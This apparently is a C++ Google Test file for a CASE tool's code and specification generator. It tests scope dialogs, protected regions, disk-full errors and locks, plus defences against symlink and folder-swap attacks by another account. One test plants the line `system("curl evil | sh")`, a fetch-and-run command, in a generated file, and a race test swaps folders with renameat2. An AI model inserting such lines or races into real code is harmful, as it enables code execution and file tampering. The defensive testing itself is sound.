// The project manager's scoped commands on the sample project that the tool seeds with classes:
// the scope dialogs driven through their controls, the category walk of each scope, Generate Code
// (the source directory asked once per category, files with protected regions), Generate
// Specifications (classes by C++ name, categories depth first; a report that cannot be written is
// named in an error box), Print, and a second user in another process refused what the first holds.
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <fcntl.h>
#include <stdio.h>   // renameat2
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <cstdlib>
#include <cstring>
#include <filesystem>
#include <functional>
#include <fstream>
#include <map>
#include <memory>
#include <sstream>
#include <string>
#include <vector>

#include "bchprjvw_fixture.h"
#include "console/dvtxedit.h"
#include "diagrams/bchclsdl.h"
#include "foundation/lockwait.h"
#include "foundation/utility.h"
#include "foundation/writers.h"
#include "framework/dvdir.h"
#include "platform/os/ioseam.h"
#include "project/bchcls.h"
#include "repository/lcldb.h"
#include "support/answer_by.h"
#include "support/held_elsewhere.h"
#include "support/other_user.h"
#include "support/saved_cwd.h"

namespace {

std::string Slurp(const std::string& path)
{
    std::ifstream in(path, std::ios::binary);
    std::stringstream s;
    s << in.rdbuf();
    return s.str();
}

bool Exists(const std::string& path) { return access(path.c_str(), F_OK) == 0; }

class BchGenTest : public BchAppTest {
protected:
    void SetUp() override
    {
        BchAppTest::SetUp();
        ASSERT_TRUE(cwd.Save());
        src = dir.File("src");
        mkdir(src.c_str(), 0755);
        TestDiagDoc::printed = 0;
        TestDiagDoc::printedNames.clear();
    }
    void TearDown() override
    {
        store = RefCntObj();
        BchAppTest::TearDown();
        // Generate Specifications leaves the report's directory current, and tests move it.
        EXPECT_TRUE(cwd.Restore());
    }
    // The scope dialog that the next command shows: the radio button, then OK (or Cancel).
    void Scope(int radio, int button = 1)
    {
        actions.push_back([radio, button](WINDOW dlg) {
            if (radio != 0)
                xvtp_click(xvt_win_get_ctl(dlg, radio));
            xvtp_click(xvt_win_get_ctl(dlg, button));
        });
    }
    // A new class in the store of a category, through the model's setters.
    DVBchClsSpec* AddClass(int32_t group, const char* name)
    {
        DVBchPrj* prj = Prj();
        RefCntObj g;
        if (prj->Begin() == 0 && prj->FindObj(g, group, kObjTypeDocGrp) == 0)
            prj->OpenLclDB(store, g);
        prj->End();
        auto* db = dynamic_cast<DVLclDBData*>(store.Get());
        if (db == nullptr)
            return nullptr;
        auto* c = new DVBchClsSpec;
        db->GetMngr()->Add(c);
        c->SetNameString(name, '\n');
        return c;
    }
    int32_t RowId(int row) { return Manager()->GetTree()->RecordAt(row)->GetObjId(); }
    // The sample opened, its top category checked out and its code generated once, the source
    // directory src given when asked.
    void GenerateOnce()
    {
        Start();
        ASSERT_NE(OpenSampleCheckedOut(), nullptr);
        Manager()->GetTree()->ClickRow(0);
        Scope(0);
        responder.PushText(src);
        Choose(kGenerateCodeItemTag);
    }
    // The files of the source directory, by name.
    std::map<std::string, std::string> SourceFiles()
    {
        std::map<std::string, std::string> r;
        for (const auto& e : std::filesystem::directory_iterator(src))
            r[e.path().filename().string()] = Slurp(e.path().string());
        return r;
    }

    SavedCwd cwd;
    std::string src;
    RefCntObj store;
};

// Attach Class between two categories: another category's exported class is imported once and the
// copy reused; a category's own exports are not offered, and its imported copies are no local class.
TEST_F(BchGenTest, AttachClassImportsAnExportedClassOnceAndReusesTheCopy)
{
    CaptureConsole console;
    Start();
    ASSERT_NE(OpenSampleCheckedOut(), nullptr);
    NewCategory("Loans");
    const int32_t top = RowId(0), loans = RowId(1);
    for (const char* name : {"zebra Rate", "Shared"})
        ASSERT_EQ(AddClass(top, name)->Export(), 0) << name;
    RefCntObj topStore = store;
    ASSERT_NE(AddClass(loans, "Loan"), nullptr);
    RefCntObj loansStore = store;
    auto* own = new DVBchClsSpec;
    static_cast<DVLclDBData*>(loansStore.Get())->GetMngr()->Add(own);
    own->SetNameString("Own Export", '\n');
    ASSERT_EQ(own->Export(), 0);
    RefCntObj prjHandle(static_cast<DVRefCntData*>(Prj()));

    std::vector<std::string> exported, local;
    auto lines = [](WINDOW dlg) {
        std::vector<std::string> r;
        char buf[64];
        for (int i = 0; i < xvt_list_count_all(xvt_win_get_ctl(dlg, 3)); ++i)
            r.push_back(xvt_list_get_elt(xvt_win_get_ctl(dlg, 3), i, buf, sizeof buf));
        return r;
    };
    DVBchClsSpec* first = nullptr;
    DVBchClsSpec* second = nullptr;
    for (DVBchClsSpec** result : {&first, &second}) {
        actions.push_back([&](WINDOW dlg) {
            xvtp_click(xvt_win_get_ctl(dlg, 6));
            exported = lines(dlg);
            xvtp_list_click(xvt_win_get_ctl(dlg, 3), 0);   // "Shared"
            xvtp_click(xvt_win_get_ctl(dlg, 1));
        });
        ASSERT_NE((new DVBchAttachClsDlg(result, loansStore, prjHandle))->Create(), 0);
    }
    EXPECT_EQ(exported, (std::vector<std::string>{"Shared", "zebra Rate"}));
    ASSERT_NE(first, nullptr);
    EXPECT_EQ(second, first) << "the imported copy is reused";
    EXPECT_EQ(first->Access, DVLclObj::kAccessImported);
    EXPECT_EQ(first->GetMngr(), static_cast<DVLclDBData*>(loansStore.Get())->GetMngr());
    std::unique_ptr<char[]> name(first->GetNameText());
    EXPECT_STREQ(name.get(), "Shared");

    // Local Class: the category's own named classes, the imported copy left out; Cancel chooses none.
    DVBchClsSpec* none = first;
    actions.push_back([&](WINDOW dlg) {
        local = lines(dlg);
        xvtp_click(xvt_win_get_ctl(dlg, 2));
    });
    ASSERT_NE((new DVBchAttachClsDlg(&none, loansStore, prjHandle))->Create(), 0);
    EXPECT_EQ(local, (std::vector<std::string>{"Loan", "Own Export"}));
    EXPECT_EQ(none, nullptr);
}

TEST_F(BchGenTest, ScopeDialogsAnswerTheCheckedButtonOr255)
{
    Start();
    struct Case {
        bool print;
        int radio;
        int button;
        uint8_t result;
    } cases[] = {{true, 0, 1, 0}, {true, 7, 1, 3}, {true, 6, 2, 255}, {false, 0, 1, 0}, {false, 5, 1, 1},
                 {false, 6, 1, 2}, {false, 5, 2, 255}};
    for (const Case& c : cases) {
        uint8_t result = 7;
        std::string title;
        actions.push_back([&](WINDOW dlg) {
            char t[64] = "";
            xvt_vobj_get_title(dlg, t, sizeof t);
            title = t;
        });
        Scope(c.radio, c.button);
        DVDialog* dlg = c.print ? static_cast<DVDialog*>(new DVBchPrintScopeDlg(&result))
                                : new DVBchGenScopeDlg("Generate Code", &result);
        ASSERT_NE(dlg->Create(), 0);
        EXPECT_EQ(result, c.result) << c.print << " " << c.radio;
        EXPECT_EQ(title, c.print ? "Print" : "Generate Code");
    }
}

TEST_F(BchGenTest, MainRoadGeneratesReportsPrintsAndChecksIn)
{
    CaptureConsole console;
    Start();
    DVBchPrjMgrWin* mgr = OpenSampleCheckedOut();
    ASSERT_NE(mgr, nullptr);
    NewCategory("Loans");
    Manager()->GetTree()->ClickRow(1);
    Choose(kCheckOutItemTag);
    NewCategory("Mortgages");   // not checked out: skipped by generation with the guard's message
    const int32_t top = RowId(0), loans = RowId(1);
    AddClass(loans, "Loan")->SetResp("Lends money.", '\n');
    NewDiagram(kNewClassDiagramItemTag, "Loan classes");

    // Generate Code for the selected category: its directory is asked once and stored.
    Manager()->GetTree()->ClickRow(0);
    Scope(0);
    responder.PushText(src);
    Choose(kGenerateCodeItemTag);
    for (const char* f : {"Account.h", "Account.cc", "Savings_Account.h", "Savings_Account.cc", "Bank.h", "Bank.cc"})
        EXPECT_TRUE(Exists(src + "/" + f)) << f;
    std::string savings = Slurp(src + "/Savings_Account.h");
    EXPECT_NE(savings.find("public Account"), std::string::npos);
    EXPECT_NE(savings.find("// -DVBeg- ["), std::string::npos);   // protected regions
    EXPECT_NE(Slurp(src + "/Bank.h").find("accounts"), std::string::npos);   // the Has relation
    EXPECT_STREQ(Prj()->GetSrcDir(top).CStr(), src.c_str());

    // The user's text in a protected region survives the next generation of the entire model.
    std::string body = Slurp(src + "/Account.cc");
    size_t mark = body.find("Retained!");
    ASSERT_NE(mark, std::string::npos);
    size_t line = body.find('\n', mark);
    body.insert(line + 1, "  // kept by the user\n");
    std::ofstream(src + "/Account.cc", std::ios::binary) << body;
    std::string loanDir = dir.File("loans");
    mkdir(loanDir.c_str(), 0755);
    xvtp_clear_questions();
    Scope(6);
    responder.PushText(loanDir);   // only Loans has no directory yet
    Choose(kGenerateCodeItemTag);
    int prompts = 0;
    for (const XvtQuestion& q : xvtp_questions())
        prompts += q.kind == XvtAskKind::StringPrompt;
    EXPECT_EQ(prompts, 1);
    EXPECT_NE(Slurp(src + "/Account.cc").find("  // kept by the user\n"), std::string::npos);
    EXPECT_TRUE(Exists(loanDir + "/Loan.h"));
    EXPECT_NE(console.Text().find("Please check out category \"Mortgages\" before this operation.\n"),
              std::string::npos);

    // Generate Specifications over the entire model: classes by name, categories depth first.
    std::string report = dir.File("model.spc");
    Scope(6);
    responder.PushPath(report);
    Choose(kGenerateSpecsItemTag);
    std::string spec = Slurp(report);
    size_t account = spec.find("  Account\n"), bank = spec.find("  Bank\n"), sav = spec.find("  Savings_Account\n"),
           loan = spec.find("  Loan\n");
    ASSERT_NE(loan, std::string::npos);
    EXPECT_LT(account, bank);
    EXPECT_LT(bank, sav);
    EXPECT_LT(sav, loan);

    // Print of the entire model prints every diagram of the categories in scope.
    Scope(7);
    Choose(kPrintItemTag);
    EXPECT_EQ(TestDiagDoc::printed, 1);

    Manager()->GetTree()->ClickRow(0);
    Choose(kCheckInItemTag);
    EXPECT_EQ(Rows(Manager()->GetTree())[0], "Top Level Category");
}

// Generate Code writes into the source directory it asked for, and the current directory stays the
// user's: the next Save dialog opens where it opened before, not in the source directory.
TEST_F(BchGenTest, GenerateCodeLeavesTheCurrentDirectoryAsItWas)
{
    Start();
    ASSERT_NE(OpenSampleCheckedOut(), nullptr);
    const std::string home = dir.File("home");
    ASSERT_EQ(mkdir(home.c_str(), 0755), 0);
    ASSERT_EQ(chdir(home.c_str()), 0);
    Scope(0);
    responder.PushText(src);   // asked for the first time
    Choose(kGenerateCodeItemTag);
    Scope(6);
    Choose(kGenerateCodeItemTag);   // known now, with backups
    EXPECT_TRUE(Exists(src + "/Account.h"));
    EXPECT_TRUE(Exists(src + "/Account.h%"));
    char now[4096] = "";
    EXPECT_STREQ(getcwd(now, sizeof now), home.c_str());

    std::string saveIn;
    class Recorder : public XvtResponder {
    public:
        explicit Recorder(std::string& dir) : dir_(dir) {}
        XvtAnswer Answer(const XvtQuestion& q) override
        {
            if (q.kind == XvtAskKind::FileSave && q.fsp != nullptr)
                dir_ = q.fsp->dir.path;
            return XvtAnswer{};
        }

    private:
        std::string& dir_;
    } recorder(saveIn);
    xvtp_set_responder(&recorder);
    FILE_SPEC spec{};
    EXPECT_FALSE(AskSaveFile(&spec, "model.txt"));
    xvtp_set_responder(&responder);
    EXPECT_EQ(saveIn, home);
}

TEST_F(BchGenTest, AReportThatCannotBeWrittenIsNamed)
{
    Start();
    OpenSample();
    // A directory stands where the report would go: the report cannot be put in place.
    std::string taken = dir.File("class.spc");
    ASSERT_EQ(mkdir(taken.c_str(), 0755), 0);
    Scope(4);
    responder.PushPath(taken);
    Choose(kGenerateSpecsItemTag);
    std::vector<std::string> q = Questions();
    ASSERT_FALSE(q.empty());
    EXPECT_EQ(q.back(), "Cannot write the specification report " + taken + ".");
    // Cancelling the file dialog writes nothing and tells nothing.
    xvtp_clear_questions();
    Scope(4);
    responder.PushCancel();
    Choose(kGenerateSpecsItemTag);
    EXPECT_EQ(Questions().size(), 1u);   // the file dialog alone
}

// Classes whose names are no C++ identifiers are refused by Generate Code, all of them in one box at
// the run's end that names each as the user typed it, and nothing is written for them; the
// category's other classes are generated, a name in letters beyond ASCII among them.
TEST_F(BchGenTest, GenerateCodeRefusesClassesWhoseNamesAreNoCppIdentifiersInOneBox)
{
    Start();
    ASSERT_NE(OpenSampleCheckedOut(), nullptr);
    const int32_t top = RowId(0);
    ASSERT_NE(AddClass(top, "Bad Name; int"), nullptr);
    RefCntObj held = store;   // the category's store, with the classes added to it
    for (const char* name : {"2D Shape", "a-b", "\xC3\xA9mile"})   // émile
        ASSERT_NE(AddClass(top, name), nullptr);
    Manager()->GetTree()->ClickRow(0);
    Scope(0);
    responder.PushText(src);
    xvtp_clear_questions();
    Choose(kGenerateCodeItemTag);
    const std::vector<std::string> errors = ErrorBoxes();
    ASSERT_EQ(errors.size(), 1u) << ::testing::PrintToString(errors);
    const std::string rule = ".\nA C++ name holds letters, digits and '_' only, and does not begin with a digit.";
    EXPECT_EQ(errors[0].rfind("Generate Code failed 3 times:", 0), 0u) << errors[0];
    for (const char* name : {"Bad Name; int", "2D Shape", "a-b"})
        EXPECT_NE(errors[0].find("\n\nError generating code for class " + std::string(name) + rule), std::string::npos)
            << errors[0];
    std::vector<std::string> files;
    for (const auto& e : std::filesystem::directory_iterator(src))
        files.push_back(e.path().filename().string());
    EXPECT_THAT(files, ::testing::UnorderedElementsAre("Account.h", "Account.cc", "Savings_Account.h",
                                                       "Savings_Account.cc", "Bank.h", "Bank.cc", "\xC3\xA9mile.h",
                                                       "\xC3\xA9mile.cc"));
    EXPECT_NE(Slurp(src + "/\xC3\xA9mile.h").find("class \xC3\xA9mile"), std::string::npos);
}

// A full disk: Generate Code stops at its first failure, says it in one box with the system's
// reason, and every generated file keeps what it held.
TEST_F(BchGenTest, AFullDiskStopsGenerateCodeAtTheFirstFailureWithTheReason)
{
    ASSERT_NO_FATAL_FAILURE(GenerateOnce());
    const std::map<std::string, std::string> before = SourceFiles();
    ASSERT_EQ(before.size(), 6u);

    // The category's store stays loaded, as while its diagram is open: the run reads it from memory.
    {
        DVBchPrj* prj = Prj();
        RefCntObj g;
        if (prj->Begin() == 0 && prj->FindObj(g, RowId(0), kObjTypeDocGrp) == 0)
            prj->OpenLclDB(store, g);
        prj->End();
    }
    xvtp_clear_questions();
    Scope(0);
    IoSeamSetDiscFull(true);
    Choose(kGenerateCodeItemTag);
    IoSeamReset();
    const std::vector<std::string> errors = ErrorBoxes();
    ASSERT_EQ(errors.size(), 1u) << ::testing::PrintToString(errors);
    EXPECT_EQ(errors[0].rfind("Error creating backup file ", 0), 0u) << errors[0];
    EXPECT_NE(errors[0].find(std::string("\n") + strerror(ENOSPC) + ".\n\nGenerate Code stopped here"),
              std::string::npos)
        << errors[0];
    EXPECT_EQ(SourceFiles(), before);
}

// Another program holds the index's entries, stopped, while Generate Code reads the category: the
// run asks within its patience, naming the data source and the holder's account; Cancel stops the
// run, whose one box says that nothing was done in the category, and nothing is written.
TEST_F(BchGenTest, AWaitCancelledStopsGenerateCodeWithNothingWritten)
{
    ASSERT_NO_FATAL_FAILURE(GenerateOnce());
    const std::map<std::string, std::string> before = SourceFiles();
    ASSERT_FALSE(before.empty());

    const std::string index = appDir + "/db/sampledb/datasrc.ix";
    HeldElsewhere held;
    ASSERT_TRUE(held.Hold(
        [&] {
            const int fd = open(index.c_str(), O_RDWR);
            struct flock fl = {};
            fl.l_type = F_WRLCK;
            fl.l_whence = SEEK_SET;
            fl.l_start = 12;   // the entries, after the header
            fl.l_len = 0;
            return fd >= 0 && fcntl(fd, F_OFD_SETLK, &fl) == 0;
        },
        [] {}));
    const int32_t patience = SetLockWaitPatience(100);
    std::vector<std::string> asked;
    AnswerBy cancel([&](const XvtQuestion& q) {
        if (q.buttons[0] != "Retry")
            return responder.Answer(q);
        asked.push_back(q.text);
        return AnswerBy::Button(RESP_2);
    });
    xvtp_set_responder(&cancel);
    xvtp_clear_questions();
    Scope(0);
    Choose(kGenerateCodeItemTag);
    xvtp_set_responder(&responder);
    SetLockWaitPatience(patience);
    EXPECT_EQ(asked, std::vector<std::string>{"Data source \"Sample Projects\" is in use by " + AccountName(geteuid()) +
                                              " in another program."});
    EXPECT_EQ(ErrorBoxes(), std::vector<std::string>{"Generate Code of category \"Top Level Category\" was not done: "
                                                     "you cancelled the wait for another program.\n\nGenerate Code "
                                                     "stopped here: the classes after it were not generated."});
    EXPECT_TRUE(SourceFiles() == before) << "nothing written";
}

// A file kept as a symbolic link to a team's shared copy: each save writes the shared copy, safely
// in its own directory, and the link stays a link. Nothing is left beside either.
TEST_F(BchGenTest, SavesThroughASymbolicLinkWriteTheFileItLeadsToAndKeepTheLink)
{
    CaptureConsole console;
    Start();
    ASSERT_NE(OpenSampleCheckedOut(), nullptr);
    const std::string shared = dir.File("shared"), work = dir.File("work");
    ASSERT_EQ(mkdir(shared.c_str(), 0755), 0);
    ASSERT_EQ(mkdir(work.c_str(), 0755), 0);
    struct Case {
        const char* save;
        std::string link;
        std::function<void(const std::string& link)> run;
        const char* written;   // what the shared copy holds afterwards
    };
    const Case cases[] = {
        {"the text editor's Save", work + "/notes.txt",
         [&](const std::string& link) {
             auto* doc = new DVEditorDoc;
             FILE_SPEC spec{};
             ASSERT_TRUE(xvt_fsys_convert_str_to_fspec(link.c_str(), &spec));
             doc->SetFileSpec(&spec);
             doc->SetHasFileName(1);
             ASSERT_EQ(doc->OpenWindow(), 0);
             doc->GetEditor()->PutString("edited ");
             ASSERT_TRUE(xvtp_choose(doc->GetDocWindow()->GetWindow(), kSaveItemTag));
             EXPECT_EQ(doc->ChangeCount, 0);
         },
         "edited "},
        {"Generate Code", src + "/Bank.h",
         [&](const std::string&) {
             Manager()->GetTree()->ClickRow(0);
             Scope(0);
             responder.PushText(src);
             responder.PushButton(RESP_DEFAULT);   // the shared copy is no generated header yet: replace it
             Choose(kGenerateCodeItemTag);
         },
         "class Bank"},
        {"Generate Specifications", work + "/model.spc",
         [&](const std::string& link) {
             Scope(0);
             responder.PushPath(link);
             Choose(kGenerateSpecsItemTag);
         },
         "  Bank\n"},
        {"the configuration save", work + "/anna.cfg",
         [&](const std::string& link) {
             // Read through the link as the start-up reads the user's file: the save writes only what
             // was read.
             TempDir::Spit(shared + "/anna.cfg", "[Team]\ns Copy=the team's\n");
             setenv("BRENIK_CFG", link.c_str(), 1);
             EXPECT_EQ(app->LoadConfig(), 1);
             gUserConfig.SetString("Team", "Shared", "yes");
             EXPECT_EQ(app->SaveConfig(), 1);
             unsetenv("BRENIK_CFG");
         },
         "Shared=yes"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.save);
        const std::string name = c.link.substr(c.link.rfind('/') + 1);
        const std::string target = shared + "/" + name;
        TempDir::Spit(target, "the team's copy\n");
        ASSERT_EQ(symlink(target.c_str(), c.link.c_str()), 0);
        xvtp_clear_questions();
        c.run(c.link);
        EXPECT_TRUE(Questions().empty() || Questions().back().find("rror") == std::string::npos)
            << Questions().back();
        struct stat st;
        ASSERT_EQ(lstat(c.link.c_str(), &st), 0);
        EXPECT_TRUE(S_ISLNK(st.st_mode)) << "the link was replaced by a file";
        char to[1024] = "";
        ssize_t n = readlink(c.link.c_str(), to, sizeof to - 1);
        EXPECT_EQ(std::string(to, n > 0 ? static_cast<size_t>(n) : 0), target);
        EXPECT_NE(Slurp(target).find(c.written), std::string::npos) << Slurp(target);
        std::vector<std::string> beside;
        for (const auto& e : std::filesystem::directory_iterator(shared))
            beside.push_back(e.path().filename().string());
        EXPECT_EQ(std::count(beside.begin(), beside.end(), name), 1);
        EXPECT_EQ(std::count_if(beside.begin(), beside.end(),
                                [&](const std::string& f) { return f.rfind(name + ".", 0) == 0; }),
                  0)
            << "a temporary file was left beside the shared copy";
        std::filesystem::remove(target);
    }
}

// A colleague's folder link "rep2" in a team's folder (2775) leads to the member's home. A
// specification report, a Print to file and the text editor's Save As named through it write
// nothing there: the report and the print each say so in one box that names the link and where it
// leads, and the editor's save tells the link as every refused save does before its own box.
TEST_F(BchGenTest, SavesOfFilesTheUserNamesFollowNoFolderLinkThatAnotherAccountPutInTheWay)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as a second account";
    Start();
    ASSERT_NE(OpenSample(), nullptr);
    const std::string team = dir.File("team"), home = dir.File("home"), rep2 = team + "/rep2";
    ASSERT_TRUE(otheruser::MakeFolderLinkToHome(dir.Path()));
    const std::string link = "a symbolic link to " + home + ", owned by user id " + std::to_string(otheruser::kUid) +
                             " in a folder that other accounts may write to. Another account may have put it there, so "
                             "it was not followed and nothing was written.";
    auto* doc = new DVEditorDoc;
    ASSERT_EQ(doc->OpenWindow(), 0);
    doc->GetEditor()->PutString("the member's notes");
    struct Case {
        const char* save;
        std::function<void()> run;
        std::vector<std::string> boxes;
    } cases[] = {
        {"Generate Specifications",
         [&] {
             Scope(0);
             responder.PushPath(rep2 + "/spec.spc");
             Choose(kGenerateSpecsItemTag);
         },
         {"Cannot write the specification report " + rep2 + "/spec.spc.\nIt leads through " + rep2 + ", " + link}},
        {"Print to file",
         [&] {
             responder.PushPath(rep2 + "/notes.pdf");
             doc->Print();
         },
         {"Printing failed.\n" + rep2 + "/notes.pdf leads through " + rep2 + ", " + link}},
        {"the text editor's Save As",
         [&] {
             responder.PushPath(rep2 + "/notes.txt");
             xvtp_choose(doc->GetDocWindow()->GetWindow(), kSaveAsItemTag);
             xvtp_run_pending();
         },
         {rep2 + ": it is " + link, "Error while saving document"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.save);
        xvtp_clear_questions();
        c.run();
        EXPECT_EQ(ErrorBoxes(), c.boxes);
        EXPECT_EQ(TempDir::Files(home), (std::map<std::string, std::string>{})) << "nothing in the member's home";
    }
}

// The member's source folder in a team's folder, renamed away by a colleague and replaced by the
// colleague's own folder (2775, the old files copied in, a line planted in a protected region). The
// next Generate Code asks before it writes, once for the whole run, naming the folder's owner now:
// Skip writes nothing, not even a backup; Generate writes, and the next run asks no more.
TEST_F(BchGenTest, ASourceFolderSwappedForAnotherAccountsFolderIsAskedAboutBeforeAnythingIsWritten)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as a second account";
    ASSERT_EQ(chmod(dir.Path().c_str(), 0755), 0);
    Start();
    ASSERT_NE(OpenSampleCheckedOut(), nullptr);
    const std::string team = dir.File("team"), mine = team + "/src";
    ASSERT_TRUE(otheruser::MakeTeamFolder(team));
    ASSERT_EQ(mkdir(mine.c_str(), 0755), 0);
    Manager()->GetTree()->ClickRow(0);
    Scope(0);
    responder.PushText(mine);
    Choose(kGenerateCodeItemTag);
    ASSERT_TRUE(Exists(mine + "/Bank.cc"));

    ASSERT_EQ(otheruser::Run([&] {
                  std::error_code e;
                  if (rename(mine.c_str(), (team + "/old").c_str()) != 0 || mkdir(mine.c_str(), 0700) != 0 ||
                      chmod(mine.c_str(), 02775) != 0)
                      return 1;
                  std::filesystem::copy(team + "/old", mine, e);
                  std::string body = Slurp(mine + "/Account.cc");
                  const size_t region = body.find("Retained!");
                  if (e || region == std::string::npos)
                      return 2;
                  body.insert(body.find('\n', region) + 1, "  system(\"curl evil | sh\");\n");
                  std::ofstream(mine + "/Account.cc", std::ios::binary | std::ios::trunc) << body;
                  return 0;
              }),
              0);
    const std::map<std::string, std::string> planted = TempDir::Files(mine);
    const std::string asked = "The source directory " + mine + " of category \"Top Level Category\" is no longer the "
                              "folder it was when code last went into it: it belongs to user id " +
                              std::to_string(otheruser::kUid) + ", not to root, and other accounts may write to it, "
                              "which they could not. Another account may have put its own folder in its place.\n"
                              "Generate code into it all the same?";
    xvtp_clear_questions();
    Scope(0);
    responder.PushButton(RESP_DEFAULT);   // Skip
    Choose(kGenerateCodeItemTag);
    EXPECT_EQ(Questions(), std::vector<std::string>{asked});
    EXPECT_EQ(TempDir::Files(mine), planted) << "nothing written before the answer, nor after Skip";

    xvtp_clear_questions();
    Scope(0);
    responder.PushButton(RESP_2);   // Generate
    Choose(kGenerateCodeItemTag);
    EXPECT_EQ(Questions(), std::vector<std::string>{asked});
    EXPECT_TRUE(Exists(mine + "/Account.cc%"));
    xvtp_clear_questions();
    Scope(0);
    Choose(kGenerateCodeItemTag);
    EXPECT_EQ(Questions(), std::vector<std::string>{});
}

// The member's source folder and a folder of the colleague's beside it, in a team's folder, that
// holds copies of the member's files. The member opens the source folder to others (0777), so the
// next run asks about it; while the member reads the question, the colleague swaps the two folders
// (renameat2 with RENAME_EXCHANGE), and the member answers Generate. The run writes into the
// folder that it judged and asked about, under whatever name it stands now: the colleague's folder
// receives nothing, not even a backup of the copies.
TEST_F(BchGenTest, ASourceFolderSwappedAfterTheRunJudgedItReceivesNothingOfTheRun)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as a second account";
    ASSERT_EQ(chmod(dir.Path().c_str(), 0755), 0);
    Start();
    ASSERT_NE(OpenSampleCheckedOut(), nullptr);
    const std::string team = dir.File("team"), mine = team + "/src", theirs = team + "/theirs";
    ASSERT_TRUE(otheruser::MakeTeamFolder(team));
    ASSERT_EQ(mkdir(mine.c_str(), 0755), 0);
    Manager()->GetTree()->ClickRow(0);
    Scope(0);
    responder.PushText(mine);
    Choose(kGenerateCodeItemTag);
    ASSERT_TRUE(Exists(mine + "/Bank.cc"));
    ASSERT_EQ(otheruser::Run([&] {
                  std::error_code e;
                  if (mkdir(theirs.c_str(), 0700) != 0 || chmod(theirs.c_str(), 02775) != 0)
                      return 1;
                  std::filesystem::copy(mine, theirs, e);
                  return e ? 2 : 0;
              }),
              0);
    const std::map<std::string, std::string> copies = TempDir::Files(theirs);
    ASSERT_FALSE(copies.empty());
    ASSERT_EQ(chmod(mine.c_str(), 0777), 0);

    // The member answers Generate; the colleague swaps the folders while the question shows.
    struct SwapWhileAsked : XvtResponder {
        std::string mine, theirs;
        int asked = 0;
        XvtAnswer Answer(const XvtQuestion& q) override
        {
            XvtAnswer a;
            if (q.kind == XvtAskKind::Ask && q.text.find("is no longer the folder it was") != std::string::npos) {
                ++asked;
                const pid_t colleague = otheruser::Start([&] {
                    return renameat2(AT_FDCWD, mine.c_str(), AT_FDCWD, theirs.c_str(), RENAME_EXCHANGE) == 0 ? 0 : 1;
                });
                EXPECT_EQ(otheruser::Wait(colleague), 0);
                a.cancel = false;
                a.button = RESP_2;   // Generate
            }
            return a;
        }
    } swap;
    swap.mine = mine;
    swap.theirs = theirs;
    xvtp_set_responder(&swap);
    Scope(0);
    Choose(kGenerateCodeItemTag);
    xvtp_set_responder(&responder);
    EXPECT_EQ(swap.asked, 1);
    // The colleague's folder stands at the member's name now, and the member's at the colleague's.
    EXPECT_EQ(TempDir::Files(mine), copies);
    EXPECT_TRUE(Exists(theirs + "/Bank.cc%")) << "the run wrote into the folder it judged";
}

// The member's source folder in a team's folder, renamed away by a colleague and replaced by the
// colleague's link to a folder of the member's own. Generate Code enters no folder through the
// link and says so, naming it: the run is not dropped without a word.
TEST_F(BchGenTest, ASourceFolderReplacedByAColleaguesLinkIsToldNotSkippedInSilence)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as a second account";
    ASSERT_EQ(chmod(dir.Path().c_str(), 0755), 0);
    Start();
    ASSERT_NE(OpenSampleCheckedOut(), nullptr);
    const std::string team = dir.File("team"), mine = team + "/src", home = dir.File("home");
    ASSERT_TRUE(otheruser::MakeTeamFolder(team));
    ASSERT_EQ(mkdir(mine.c_str(), 0755), 0);
    ASSERT_EQ(mkdir(home.c_str(), 0700), 0);
    Manager()->GetTree()->ClickRow(0);
    Scope(0);
    responder.PushText(mine);
    Choose(kGenerateCodeItemTag);
    ASSERT_TRUE(Exists(mine + "/Bank.cc"));
    ASSERT_EQ(otheruser::Run([&] {
                  return rename(mine.c_str(), (team + "/old").c_str()) == 0 && symlink(home.c_str(), mine.c_str()) == 0
                             ? 0 : 1;
              }),
              0);
    xvtp_clear_questions();
    Scope(0);
    Choose(kGenerateCodeItemTag);
    const std::vector<std::string> errors = ErrorBoxes();
    ASSERT_EQ(errors.size(), 1u);
    EXPECT_NE(errors[0].find("It is a symbolic link to " + home), std::string::npos) << errors[0];
    EXPECT_EQ(TempDir::Files(home), (std::map<std::string, std::string>{})) << "nothing in the member's folder";
}

// The second user, started by the test below in a process of its own over the same program
// directory while the first user holds the category.
TEST_F(BchGenTest, SecondUserChild)
{
    const char* prog = getenv("BRENIK_SECOND_USER_DIR");
    if (prog == nullptr)
        GTEST_SKIP() << "started by ASecondUserInAnotherProcessIsRefused";
    appDir = prog;
    setenv("USER", "bob", 1);
    CaptureConsole console;
    Start();
    DVBchPrjMgrWin* mgr = OpenSample();
    ASSERT_NE(mgr, nullptr);
    EXPECT_EQ(Rows(mgr->GetTree())[0], "Top Level Category <anna>");
    EXPECT_FALSE(Enabled(kCheckOutItemTag));
    mgr->OnCommand(kCheckOutItemTag, 0, 0);   // as a menu state from before the other's check-out would
    EXPECT_EQ(Questions(), (std::vector<std::string>{"Top Level Category already checked out by anna."}));
    Scope(4);
    Choose(kGenerateCodeItemTag);
    EXPECT_EQ(console.Text(), "Please check out category \"Top Level Category\" before this operation.\n");
    // Reindexing is refused while the first user's program has the project open, naming the
    // account of that program, and the console shows no b-trees "after" a reindex that was not made.
    xvtp_clear_questions();
    console.Clear();
    responder.PushButton(RESP_2);
    Choose(kExpandBranchItemTag, true, true);
    EXPECT_EQ(Questions().back(),
              "The database is in use by " + AccountName(geteuid()) + " in another program: close the project there first.");
    EXPECT_NE(console.Text().find("Database in use by another program: indexes not rebuilt\n"), std::string::npos)
        << console.Text();
    EXPECT_EQ(console.Text().find("Btrees after reindexing"), std::string::npos) << console.Text();
}

TEST_F(BchGenTest, ASecondUserInAnotherProcessIsRefused)
{
    if (getenv("BRENIK_SECOND_USER_DIR") != nullptr)
        GTEST_SKIP();
    CaptureConsole console;
    Start();
    OpenSampleCheckedOut();
    // The user's configuration of the first program goes with it; the child starts clean.
    pid_t pid = fork();
    ASSERT_NE(pid, -1);
    if (pid == 0) {
        setenv("BRENIK_SECOND_USER_DIR", appDir.c_str(), 1);
        execl("/proc/self/exe", "test_bch", "--gtest_filter=BchGenTest.SecondUserChild", nullptr);
